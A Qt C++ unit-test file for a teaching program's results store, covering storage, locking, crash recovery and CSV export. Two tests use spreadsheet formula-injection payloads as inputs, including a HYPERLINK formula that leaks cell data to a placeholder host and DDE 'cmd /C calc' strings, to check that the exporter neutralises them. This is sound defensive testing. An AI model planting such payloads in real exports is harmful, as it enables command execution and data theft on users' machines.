/*
 * Drives the results store, the window layer that records graded checks into it and the CSV
 * export, comparing what comes back with what went in. Checks reach a store either through a self
 * test window and a ResultsBook or by direct appends of sample records; allRecords reads them
 * back, and a CSV reader kept separate from the exporter takes exported files apart. Tests that
 * store anything do so in a ResultsFolder of their own, so no records pass from one test to the
 * next. The fault tests prepare the file, lock or size limit first and open the book or start the
 * export afterwards. Two tests run a helper program, because a kill and simultaneous writing need
 * real separate processes.
 */
#include "results/ResultsCsv.h"
#include "runtime/canvas/StageLabel.h"
#include "support/FileSizeLimit.h"
#include "support/ResultsFixture.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTest>
#include <cerrno>
#include <csignal>
#include <cstring>
#include <optional>

using namespace quorvane;
using namespace quorvane::testing;

namespace {

// Keeps the order in which forEach visits the records, which the tests on locking and export rely
// on when they compare whole sequences.
std::vector<CheckRecord> allRecords(ResultsStore &store)
{
    std::vector<CheckRecord> records;
    store.forEach([&](const CheckRecord &record) { records.push_back(record); });
    return records;
}

// A file that cannot be opened gives the same empty array as an empty file, so tests that care
// about the difference check for existence separately.
QByteArray contents(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// QVERIFY and QCOMPARE return only from the function they stand in. A failure here marks the
// running test as failed, but the caller carries on with its next line.
void writeFile(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    QCOMPARE(file.write(bytes), bytes.size());
}

// Runs SQL on a file through a connection of the test's own.
void runSql(const QString &path, const QStringList &statements)
{
    const QString name = QStringLiteral("test-") + path;
    {
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
        db.setDatabaseName(path);
        QVERIFY(db.open());
        QSqlQuery query(db);
        for (const QString &statement : statements)
            QVERIFY2(query.exec(statement), qPrintable(query.lastError().text()));
    }
    // The inner block has to end first: removeDatabase expects no QSqlDatabase or QSqlQuery object
    // to be using the connection any more. The name contains the path, so connections to different
    // files do not replace each other.
    QSqlDatabase::removeDatabase(name);
}

// RFC 4180 as a spreadsheet reads it, written apart from the program's writer: quoted fields may
// hold commas, doubled quotes and line breaks; records end in CRLF.
QList<QStringList> readCsv(const QString &text)
{
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    for (qsizetype at = 0; at < text.size(); ++at) {
        const QChar c = text[at];
        if (quoted) {
            // The doubled quote is tested before the closing one, since both start with the same
            // character. In "say ""hi""" each inner pair adds one quote and skips a character, and
            // the last quote, with no partner, ends the quoted part: say "hi".
            if (c == u'"' && at + 1 < text.size() && text[at + 1] == u'"') {
                field += u'"';
                ++at;
            } else if (c == u'"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u',') {
            // std::exchange hands the finished field over and leaves an empty one for the next, so
            // two commas in a row give an empty field.
            row.append(std::exchange(field, {}));
        } else if (c == u'\r' && at + 1 < text.size() && text[at + 1] == u'\n') {
            // Only CR followed by LF ends a record. A lone CR or LF outside quotes becomes part of
            // the field, so a file with bare line feeds comes out as too few rows and fails the
            // comparison.
            row.append(std::exchange(field, {}));
            rows.append(std::exchange(row, {}));
            ++at;
        } else {
            field += c;
        }
    }
    // Takes in a last record that has no line end. After a closing CRLF both field and row are
    // empty, so no extra blank row appears.
    if (!field.isEmpty() || !row.isEmpty())
        rows.append(row + QStringList{field});
    return rows;
}

// The UTF-8 byte order mark is required, not optional: without it the result has no rows and the
// caller's row count fails. The three bytes are cut off so that they do not end up in the first
// heading.
QList<QStringList> readCsvFile(const QString &path)
{
    const QByteArray bytes = contents(path);
    return bytes.startsWith("\xEF\xBB\xBF") ? readCsv(QString::fromUtf8(bytes.mid(3)))
                                            : QList<QStringList>();
}

// The files in a folder, apart from the results file and its log.
QStringList otherFiles(const QString &folder)
{
    // Hidden files are listed as well, so a temporary file with a leading dot would also be
    // noticed. The prefix test below leaves out results.sqlite and the files SQLite names after
    // it, such as results.sqlite-wal.
    QStringList names = QDir(folder).entryList(QDir::Files | QDir::Hidden);
    names.removeIf([](const QString &name) { return name.startsWith(u"results.sqlite"); });
    return names;
}

// Holds the write lock of a results file through a connection of its own while it lives.
class WriteLock
{
public:
    // A constructor cannot use QVERIFY to stop the test, so the outcome is kept for held(). The
    // transaction belongs to the named connection and stays open after the local handles are gone.
    explicit WriteLock(const QString &path)
    {
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name_);
        db.setDatabaseName(path);
        held_ = db.open() && QSqlQuery(db).exec(QStringLiteral("BEGIN EXCLUSIVE"));
    }
    ~WriteLock()
    {
        {
            // Passing false fetches the connection without opening it again. The handles live in a
            // block of their own so that they are gone before the connection is removed.
            QSqlDatabase db = QSqlDatabase::database(name_, false);
            QSqlQuery(db).exec(QStringLiteral("ROLLBACK"));
            db.close();
        }
        QSqlDatabase::removeDatabase(name_);
    }
    // A copy would share the named connection, and the first of the two to be destroyed would
    // release the lock for both.
    WriteLock(const WriteLock &) = delete;
    WriteLock &operator=(const WriteLock &) = delete;
    bool held() const { return held_; }

private:
    // The name is fixed, so only one WriteLock may live at a time; adding a second connection
    // under the same name would replace the first.
    const QString name_ = QStringLiteral("write-lock");
    bool held_ = false;
};

// The texts are chosen to be awkward for CSV: commas, quotes, a line break inside a field, outer
// spaces and letters beyond ASCII. n becomes the seconds of the time and must stay within 0 to 59,
// or the QTime is invalid. The fixed offset of 3600 seconds makes the time read +01:00 whatever
// the machine's zone.
CheckRecord sampleRecord(int n)
{
    CheckRecord record;
    record.time = QDateTime(QDate(2026, 3, 1), QTime(9, 30, n), Qt::OffsetFromUTC, 3600);
    record.test = QStringLiteral("frmVector1T");
    record.login = QStringLiteral("Zoë \"Ace\" Ørsted, 李明");
    record.givenMagnitudes = QStringLiteral("3; 4");
    record.givenDirections = QStringLiteral("60; 0");
    record.typedMagnitude = QStringLiteral(" 6,5 ");
    record.typedDirection = QStringLiteral("north\r\neast");
    record.answerMagnitude = QStringLiteral("6.08");
    record.answerDirection = QStringLiteral("34.71");
    record.magnitudeError = QString::number(-n);
    record.directionError = QStringLiteral("12.5");
    record.mistake = QStringLiteral("Close: check the \"direction\", then the angle");
    return record;
}

} // namespace

// A method whose name ends in _data fills the table for the method of the same name without the
// ending, which then runs once for each row.
class ResultsStoreTest : public QObject
{
    Q_OBJECT

private slots:
    void checkInEachSelfTestAddsOneRecord_data()
    {
        QTest::addColumn<QString>("window");
        // The number of vectors the window gives, which is how many parts the stored magnitudes
        // and directions must each split into.
        QTest::addColumn<int>("givens");
        for (const char *name : {"frmVector3AT", "frmVector5AT", "frmVector1T", "frmVector2AT"})
            QTest::newRow(name) << name << 2;
        QTest::newRow("frmVector2BT") << "frmVector2BT" << 3;
    }

    void checkInEachSelfTestAddsOneRecord()
    {
        QFETCH(QString, window);
        QFETCH(int, givens);
        ResultsFolder folder;
        ResultsBook book(folder.path());
        MessageCatcher messages;
        RecordingSelfTest test(window, &book);
        // The lower bound lies a second early, so a stored time that lost its fraction of a second
        // still falls inside the range.
        const QDateTime before = QDateTime::currentDateTime().addSecs(-1);
        test.check(QStringLiteral(" 5.5"), QStringLiteral("30"));

        const std::vector<CheckRecord> records = allRecords(book.store());
        QCOMPARE(records.size(), size_t(1));
        const CheckRecord &record = records.front();
        QCOMPARE(record.test, window);
        QVERIFY(record.time >= before && record.time <= QDateTime::currentDateTime());
        QCOMPARE(record.login, LoginName());
        // The leading space has to survive: the typed text is recorded as it was entered, while
        // the answers and errors below are compared with the trimmed text of their boxes.
        QCOMPARE(record.typedMagnitude, QStringLiteral(" 5.5"));
        QCOMPARE(record.typedDirection, QStringLiteral("30"));
        // Boxes 2 and 3 show the right magnitude and direction, 4 and 5 the errors in them.
        // Comparing with the boxes ties the record to what the student saw and not to a second
        // calculation.
        const QList<QLineEdit *> boxes = test.boxes();
        QCOMPARE(record.answerMagnitude, boxes[2]->text().trimmed());
        QCOMPARE(record.answerDirection, boxes[3]->text().trimmed());
        QCOMPARE(record.magnitudeError, boxes[4]->text().trimmed());
        QCOMPARE(record.directionError, boxes[5]->text().trimmed());
        QVERIFY(AbsoluteError(record.magnitudeError).has_value());
        QVERIFY(AbsoluteError(record.directionError).has_value());
        QCOMPARE(record.givenMagnitudes.split(QStringLiteral("; ")).size(), givens);
        QCOMPARE(record.givenDirections.split(QStringLiteral("; ")).size(), givens);
        QCOMPARE(record.mistake, test.window->findChild<StageLabel *>("Feedback")->caption());
        QVERIFY(messages.texts().isEmpty());
    }

    // The seed gives magnitudes 3 and 4, both at direction 0, so they simply add: 3 + 4 = 7, and a
    // typed 7 has error 0.
    void sameDirectionGivensAsTheTableShowsThem()
    {
        ResultsFolder folder;
        ResultsBook book(folder.path());
        RecordingSelfTest test(QStringLiteral("frmVector3AT"), &book, seedForMagnitudes(10, 3, 4));
        test.check(QStringLiteral("7"), QStringLiteral("0"));
        const CheckRecord record = allRecords(book.store()).at(0);
        QCOMPARE(record.givenMagnitudes, QStringLiteral("3; 4"));
        QCOMPARE(record.givenDirections, QStringLiteral("0; 0"));
        QCOMPARE(record.answerMagnitude, QStringLiteral("7"));
        QCOMPARE(record.magnitudeError, QStringLiteral("0"));
    }

    // SIGKILL gives the helper no chance to close its store or run destructors. The record can
    // therefore be found only if it had reached the file or its log by the time the helper
    // reported the check.
    void recordSurvivesTheProgramKilledAfterACheck()
    {
        ResultsFolder folder;
        QProcess helper;
        helper.start(QStringLiteral(QUORVANE_RESULTS_HELPER),
                     {QStringLiteral("check"), folder.path()});
        QVERIFY(helper.waitForStarted());
        QVERIFY(helper.waitForReadyRead(60000));
        // Waiting for this word makes sure the kill comes after the check; a kill during startup
        // would prove nothing.
        QCOMPARE(helper.readLine().trimmed(), QByteArray("checked"));
        ::kill(static_cast<pid_t>(helper.processId()), SIGKILL);
        QVERIFY(helper.waitForFinished());
        // CrashExit shows that the signal ended the helper, and not a normal exit that could have
        // tidied up first.
        QCOMPARE(helper.exitStatus(), QProcess::CrashExit);

        ResultsStore store(folder.path());
        const std::vector<CheckRecord> records = allRecords(store);
        QCOMPARE(records.size(), size_t(1));
        QCOMPARE(records[0].typedMagnitude, QStringLiteral("7"));
        QCOMPARE(records[0].test, QStringLiteral("frmVector3AT"));
    }

    void twoProgramsRecordAtOnce()
    {
        ResultsFolder folder;
        const int each = 150;
        QProcess first;
        QProcess second;
        // Both processes are started before either is waited for, so that their writing can
        // overlap.
        for (auto [process, login] : {std::pair{&first, "first"}, std::pair{&second, "second"}})
            process->start(QStringLiteral(QUORVANE_RESULTS_HELPER),
                           {QStringLiteral("record"), folder.path(), QString::fromLatin1(login),
                            QString::number(each)});
        for (QProcess *process : {&first, &second}) {
            QVERIFY(process->waitForFinished(120000));
            QVERIFY2(process->exitCode() == 0, process->readAllStandardError().constData());
        }
        ResultsStore store(folder.path());
        // A set drops duplicates, so a size of 150 means 150 different numbers arrived from that
        // login. The total of 300 then rules out records written twice.
        QMap<QString, QSet<QString>> numbers;
        for (const CheckRecord &record : allRecords(store))
            numbers[record.login].insert(record.typedMagnitude);
        QCOMPARE(numbers.value(QStringLiteral("first")).size(), each);
        QCOMPARE(numbers.value(QStringLiteral("second")).size(), each);
        QCOMPARE(store.count(), qint64(2 * each));
    }

    void failureIsToldOnceAndTheTestGoesOn_data()
    {
        QTest::addColumn<QString>("fault");
        // True where the store is expected to move the unusable file to another name and begin a
        // fresh one. In the other rows nothing may be set aside.
        QTest::addColumn<bool>("keptAside");
        QTest::newRow("folder cannot be written") << "folder is a file" << false;
        QTest::newRow("full disk") << "full" << false;
        QTest::newRow("not a database") << "not a database" << true;
        QTest::newRow("damaged pages") << "damaged pages" << true;
        QTest::newRow("directory in its place") << "directory" << false;
        QTest::newRow("newer schema") << "newer" << false;
        QTest::newRow("locked by another program") << "locked" << false;
        QTest::newRow("file-size limit") << "file size" << false;
    }

    void failureIsToldOnceAndTheTestGoesOn()
    {
        QFETCH(QString, fault);
        QFETCH(bool, keptAside);
        ResultsFolder folder;
        QString path = folder.path();
        ResultsStore::Options options;
        QByteArray original;
        QString lockName;
        std::optional<FileSizeLimit> sizeLimit;
        if (fault == QStringLiteral("folder is a file")) {
            // Not a folder for anyone, root included.
            writeFile(folder.path(QStringLiteral("plain")), "x");
            path = QDir(folder.path(QStringLiteral("plain"))).filePath(QStringLiteral("r.sqlite"));
        } else if (fault == QStringLiteral("full")) {
            options.pageLimit = 1;
        } else if (fault == QStringLiteral("not a database")) {
            writeFile(path, QByteArray(4096, 'q'));
        } else if (fault == QStringLiteral("damaged pages")) {
            {
                ResultsStore store(path);
                for (int n = 0; n < 200; ++n)
                    QVERIFY(store.append(sampleRecord(n % 60)));
            }
            // Read only after the store above has closed. The first 4096 bytes, SQLite's file
            // header among them, stay intact, so the file still looks like a database and the
            // damage lies further in. The 200 records are there to make it longer than three such
            // blocks.
            QByteArray bytes = contents(path);
            QVERIFY(bytes.size() > 3 * 4096);
            bytes.replace(4096, bytes.size() - 4096, QByteArray(bytes.size() - 4096, '\xA5'));
            writeFile(path, bytes);
        } else if (fault == QStringLiteral("directory")) {
            QVERIFY(QDir().mkpath(path));
        } else if (fault == QStringLiteral("newer")) {
            // A table of another shape under schema number 7. The end of the test checks that the
            // store left this file unchanged byte for byte.
            runSql(path, {QStringLiteral("CREATE TABLE checks (id INTEGER PRIMARY KEY, what TEXT)"),
                          QStringLiteral("PRAGMA user_version = 7")});
        } else if (fault == QStringLiteral("locked")) {
            {
                ResultsStore(path).open();
            }
            // The lock is held throughout, so a short wait keeps each attempt to write from
            // slowing the test down.
            options.busyTimeoutMs = 50;
            // The connection stays registered under this name after db goes out of scope, and the
            // lock with it, until removeDatabase closes it at the end.
            lockName = QStringLiteral("lock-holder");
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), lockName);
            db.setDatabaseName(path);
            QVERIFY(db.open());
            QVERIFY(QSqlQuery(db).exec(QStringLiteral("BEGIN EXCLUSIVE")));
        } else if (fault == QStringLiteral("file size")) {
            QVERIFY(ResultsStore(path).open());
        }
        // Taken once the fault is in place and before the book opens the file, so it is the state
        // to compare with later. Where the path is a directory or does not exist yet, it stays
        // empty.
        if (QFileInfo(path).isFile())
            original = contents(path);
        // The limit applies to the whole process, so it starts only after the preparation has done
        // its own writing. The optional keeps it in force until the test returns.
        if (fault == QStringLiteral("file size"))
            sizeLimit.emplace(1024); // the file is there; it may not grow

        {
            ResultsBook book(path, options);
            MessageCatcher messages;
            RecordingSelfTest test(QStringLiteral("frmVector3AT"), &book,
                                   seedForMagnitudes(10, 3, 4));
            test.check(QStringLiteral("8"), QStringLiteral("0"));
            // Graded as ever.
            QCOMPARE(test.boxes()[2]->text().trimmed(), QStringLiteral("7"));
            // The given magnitudes add up to 7 and 8 was typed: (7 - 8) / 7 is -14.3 percent.
            QCOMPARE(test.boxes()[4]->text().trimmed(), QStringLiteral("-14.3"));
            // Emptied so that the value found after the second check must come from that check and
            // not be left over from the first.
            test.boxes()[4]->clear();
            test.check(QStringLiteral("7"), QStringLiteral("0"));
            QVERIFY(AbsoluteError(test.boxes()[4]->text()).has_value());

            const QStringList told = messages.texts();
            // Two checks were made under the same fault, yet one message is all the student gets.
            QCOMPARE(told.size(), 1);
            QVERIFY2(told[0].contains(QDir::toNativeSeparators(path)), qPrintable(told[0]));
            if (keptAside) {
                QVERIFY(!book.store().keptAside().isEmpty());
                QVERIFY(told[0].contains(book.store().keptAside()));
                // The file set aside must hold the very bytes it had before, so that nothing that
                // might still be rescued is lost.
                QCOMPARE(contents(book.store().keptAside()), original);
                // A fresh file took its place and holds both checks.
                QCOMPARE(book.store().count(), qint64(2));
            } else {
                QVERIFY(book.store().keptAside().isEmpty());
            }
        }
        // The book is already gone here, so the lock was in force for its whole life, closing
        // included.
        if (!lockName.isEmpty())
            QSqlDatabase::removeDatabase(lockName);
        if (fault == QStringLiteral("newer"))
            QCOMPARE(contents(path), original);
        if (fault == QStringLiteral("directory"))
            QVERIFY(QFileInfo(path).isDir());
    }

    void exportGivesTheRecordsBackFieldForField()
    {
        ResultsFolder folder;
        ResultsStore store(folder.path());
        std::vector<CheckRecord> written;
        for (int n = 0; n < 3; ++n) {
            written.push_back(sampleRecord(n));
            QVERIFY(store.append(written.back()));
        }
        written[1].mistake.clear();
        written[1].test = QStringLiteral("frmVector3AT");
        // The first three records are wiped and changed ones appended. An export that still saw
        // the old ones would have more than the four rows expected below.
        QVERIFY(store.clear());
        for (const CheckRecord &record : written)
            QVERIFY(store.append(record));

        const QString csvPath = folder.path(QStringLiteral("export.csv"));
        QCOMPARE(
            ExportResultsCsv(store, csvPath,
                             [](const QString &window) { return window + QStringLiteral(" test"); })
                .failure,
            QString());
        QByteArray bytes = contents(csvPath);
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        const QList<QStringList> rows = readCsv(QString::fromUtf8(bytes.mid(3)));
        // Three records and the heading row, which is why record n is compared with row n + 1.
        QCOMPARE(rows.size(), 4);
        QCOMPARE(rows[0].size(), 12);
        QCOMPARE(rows[0][0], QStringLiteral("time"));
        for (int n = 0; n < 3; ++n) {
            const CheckRecord &record = written[static_cast<size_t>(n)];
            QCOMPARE(
                rows[n + 1],
                QStringList({record.time.toString(Qt::ISODateWithMs), record.login,
                             record.test + QStringLiteral(" test"), record.givenMagnitudes,
                             record.givenDirections, record.typedMagnitude, record.typedDirection,
                             record.answerMagnitude, record.answerDirection, record.magnitudeError,
                             record.directionError, record.mistake}));
        }
        QCOMPARE(rows[1][0], QStringLiteral("2026-03-01T09:30:00.000+01:00"));
    }

    // Text starting with =, @, +, -, a tab or a carriage return gets an apostrophe in front,
    // unless the whole of it is a number. Quoting comes after that, so the apostrophe stands
    // inside the quotes.
    void csvFieldKeepsFormulasFromRunning_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("field");
        QTest::newRow("hyperlink")
            << "=HYPERLINK(\"http://example.invalid/?\"&A1,\"Click\")"
            << "\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"Click\"\")\"";
        QTest::newRow("at") << "@SUM(1+1)*cmd|' /C calc'!A0"
                            << "'@SUM(1+1)*cmd|' /C calc'!A0";
        QTest::newRow("plus") << "+1+1"
                              << "'+1+1";
        QTest::newRow("minus") << "-2+3"
                               << "'-2+3";
        QTest::newRow("minus alone") << "-"
                                     << "'-";
        QTest::newRow("tab") << "\t=1+1"
                             << "'\t=1+1";
        QTest::newRow("carriage return") << "\r=1+1"
                                         << "\"'\r=1+1\"";
        QTest::newRow("number") << "12"
                                << "12";
        QTest::newRow("negative number") << "-12.5"
                                         << "-12.5";
        QTest::newRow("signed number") << "+3"
                                       << "+3";
        QTest::newRow("exponent") << "-1.79769e+307"
                                  << "-1.79769e+307";
        // With a comma this does not count as a number, unlike -12.5, so it gets the apostrophe;
        // the comma then calls for the quotes.
        QTest::newRow("decimal comma") << "-6,5"
                                       << "\"'-6,5\"";
        // Only the start of the text matters; an equals sign further in is left alone.
        QTest::newRow("formula inside") << "3=3"
                                        << "3=3";
        QTest::newRow("space first") << " 6,5 "
                                     << "\" 6,5 \"";
        QTest::newRow("empty") << ""
                               << "";
        QTest::newRow("quote") << "say \"hi\""
                               << "\"say \"\"hi\"\"\"";
        QTest::newRow("line break") << "a\r\nb"
                                    << "\"a\r\nb\"";
    }

    void csvFieldKeepsFormulasFromRunning()
    {
        QFETCH(QString, text);
        QFETCH(QString, field);
        QCOMPARE(CsvField(text), field);
    }

    // A typed answer and the login reach the teacher's spreadsheet as text.
    void exportedTypedFormulasAreText()
    {
        const QByteArray user = qgetenv("USER");
        // Set before the check, because the login is stored with the record. It can be put back
        // before the export, which reads the login from the store.
        qputenv("USER", "=cmd|' /C calc'!A0");
        ResultsFolder folder;
        ResultsBook book(folder.path());
        RecordingSelfTest test(QStringLiteral("frmVector2AT"), &book);
        test.check(QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1,\"Click\")"),
                   QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"));
        qputenv("USER", user);
        const QString csv = folder.path(QStringLiteral("export.csv"));
        QVERIFY(ExportResultsCsv(book.store(), csv, [](const QString &window) {
                    return window;
                }).failure.isEmpty());
        const QList<QStringList> rows = readCsvFile(csv);
        QCOMPARE(rows.size(), 2);
        QCOMPARE(rows[1][1], QStringLiteral("'=cmd|' /C calc'!A0"));
        QCOMPARE(rows[1][5],
                 QStringLiteral("'=HYPERLINK(\"http://example.invalid/?\"&A1,\"Click\")"));
        QCOMPARE(rows[1][6], QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0"));
        // The figures the window showed stay numbers.
        const CheckRecord record = allRecords(book.store()).at(0);
        // An error may begin with a minus sign, but as a number it must come out without an
        // apostrophe so that a spreadsheet can still calculate with it.
        QCOMPARE(rows[1][9], record.magnitudeError);
        QCOMPARE(rows[1][10], record.directionError);
    }

    // Another program holds the file's lock for a while: the check is kept and written with the
    // next one, or when the store closes, in order; the student is told once.
    void lockedCheckIsWrittenLater()
    {
        ResultsFolder folder;
        QVERIFY(ResultsStore(folder.path()).open());
        ResultsStore::Options options;
        options.busyTimeoutMs = 50;
        // Declared outside the block so that it outlives the book and also counts a message shown
        // while the store closes.
        MessageCatcher messages;
        {
            ResultsBook book(folder.path(), options);
            {
                const WriteLock lock(folder.path());
                QVERIFY(lock.held());
                book.record(sampleRecord(1), nullptr);
                QCOMPARE(book.store().unrecorded(), size_t(1));
            }
            // The lock is free again, so this call writes the waiting record 1 first and then its
            // own; the comparison below checks that order.
            book.record(sampleRecord(2), nullptr);
            QCOMPARE(book.store().unrecorded(), size_t(0));
            QCOMPARE(allRecords(book.store()),
                     std::vector<CheckRecord>({sampleRecord(1), sampleRecord(2)}));

            // Declared after the book and therefore destroyed before it. The lock is released
            // first, and the closing book can then write records 3 and 4.
            const WriteLock lock(folder.path());
            book.record(sampleRecord(3), nullptr);
            book.record(sampleRecord(4), nullptr);
            QCOMPARE(book.store().unrecorded(), size_t(2));
        }
        QCOMPARE(messages.texts().size(), 1);
        QVERIFY(messages.texts()[0].contains(QStringLiteral("database is locked")));
        ResultsStore store(folder.path());
        QCOMPARE(allRecords(store), std::vector<CheckRecord>({sampleRecord(1), sampleRecord(2),
                                                              sampleRecord(3), sampleRecord(4)}));
    }

    // The file alone, copied while the program runs, holds every record.
    void namedFileAloneHoldsEveryRecord()
    {
        ResultsFolder folder;
        ResultsBook book(folder.path());
        RecordingSelfTest test(QStringLiteral("frmVector3AT"), &book);
        for (const char *typed : {"5", "6", "7"})
            test.check(QString::fromLatin1(typed), QStringLiteral("0"));
        // The log beside the file shows that the store is still open in write-ahead mode, where a
        // new record could sit in the log alone. Copying only the main file then proves that the
        // records are in it.
        QVERIFY(QFileInfo::exists(folder.path() + QStringLiteral("-wal")));

        ResultsFolder copyFolder;
        // QFile::copy does not overwrite, so the second folder must not hold a results file yet.
        QVERIFY(QFile::copy(folder.path(), copyFolder.path()));
        ResultsStore::Options readOnly;
        readOnly.readOnly = true;
        ResultsStore copy(copyFolder.path(), readOnly);
        QCOMPARE(allRecords(copy), allRecords(book.store()));
        QCOMPARE(copy.count(), qint64(3));
    }

    // A full disk or a file-size limit: the reason the system gives, and no file left behind
    // at the chosen name (one already there stays as it was).
    void exportReportsTheFirstWriteError_data()
    {
        QTest::addColumn<QByteArray>("before");
        QTest::newRow("new file") << QByteArray();
        QTest::newRow("file already there") << QByteArray("an earlier export\r\n");
    }

    void exportReportsTheFirstWriteError()
    {
        QFETCH(QByteArray, before);
        ResultsFolder folder;
        // Enough to pass the limit of 65536 bytes: even at 36 bytes a row, 2000 rows make 72000.
        QVERIFY(fillResults(folder.path(), 2000));
        const QString csv = folder.path(QStringLiteral("export.csv"));
        if (!before.isEmpty())
            writeFile(csv, before);
        ResultsStore store(folder.path());
        // Opened before the limit applies, so that the export is the first thing to run into it.
        QVERIFY(store.open());
        CsvExportResult result;
        {
            const FileSizeLimit limit(64 * 1024);
            result = ExportResultsCsv(store, csv, [](const QString &window) { return window; });
        }
        // EFBIG is the system's error for a file grown past its limit. Its own wording must reach
        // the caller, and stopped stays false because this is a failure and not a cancelled
        // export.
        QCOMPARE(result.failure, QString::fromLocal8Bit(std::strerror(EFBIG)));
        QVERIFY(!result.stopped);
        QCOMPARE(QFileInfo::exists(csv), !before.isEmpty());
        if (!before.isEmpty())
            QCOMPARE(contents(csv), before);
        // Also catches a partly written file left under some other name, hidden ones included.
        QCOMPARE(otherFiles(folder.dir.path()),
                 before.isEmpty() ? QStringList() : QStringList{QStringLiteral("export.csv")});
    }

    void summaryTakesTheMediansOfTheLastFive()
    {
        ResultsFolder folder;
        ResultsStore store(folder.path());
        // Oldest first: errors -90 (left out: older than the last five), then 1, -8, 3, 2, -5.
        for (int error : {-90, 1, -8, 3, 2, -5}) {
            CheckRecord record = sampleRecord(0);
            // count() is read before the append, so the times run from 0 to 5 seconds after the
            // first, and the newest is the +5 expected below.
            record.time = record.time.addSecs(store.count());
            record.magnitudeError = QString::number(error);
            record.directionError = QString::number(error * 10);
            QVERIFY(store.append(record));
        }
        const TestSummary summary = store.summary(QStringLiteral("frmVector1T"));
        QCOMPARE(summary.attempts, qint64(6));
        // The median is taken over sizes without their signs: 1, 8, 3, 2, 5 sort to 1, 2, 3, 5, 8,
        // with 3 in the middle. Keeping the signs would give 1, and counting the oldest as well
        // would give 4.
        QCOMPARE(summary.medianMagnitudeError.value(), 3.0);
        QCOMPARE(summary.medianDirectionError.value(), 30.0);
        QCOMPARE(summary.last, sampleRecord(0).time.addSecs(5));
        QCOMPARE(store.newest(QStringLiteral("frmVector1T"), 1).at(0).magnitudeError,
                 QStringLiteral("-5"));
        // A test without records gives a summary with zero attempts.
        QCOMPARE(store.summary(QStringLiteral("frmVector3AT")).attempts, qint64(0));
    }
};

// The class with Q_OBJECT is declared in this source file and not in a header, so the code moc
// generates for it has to be included after the class.
QTEST_MAIN(ResultsStoreTest)
#include "tst_resultsstore.moc"
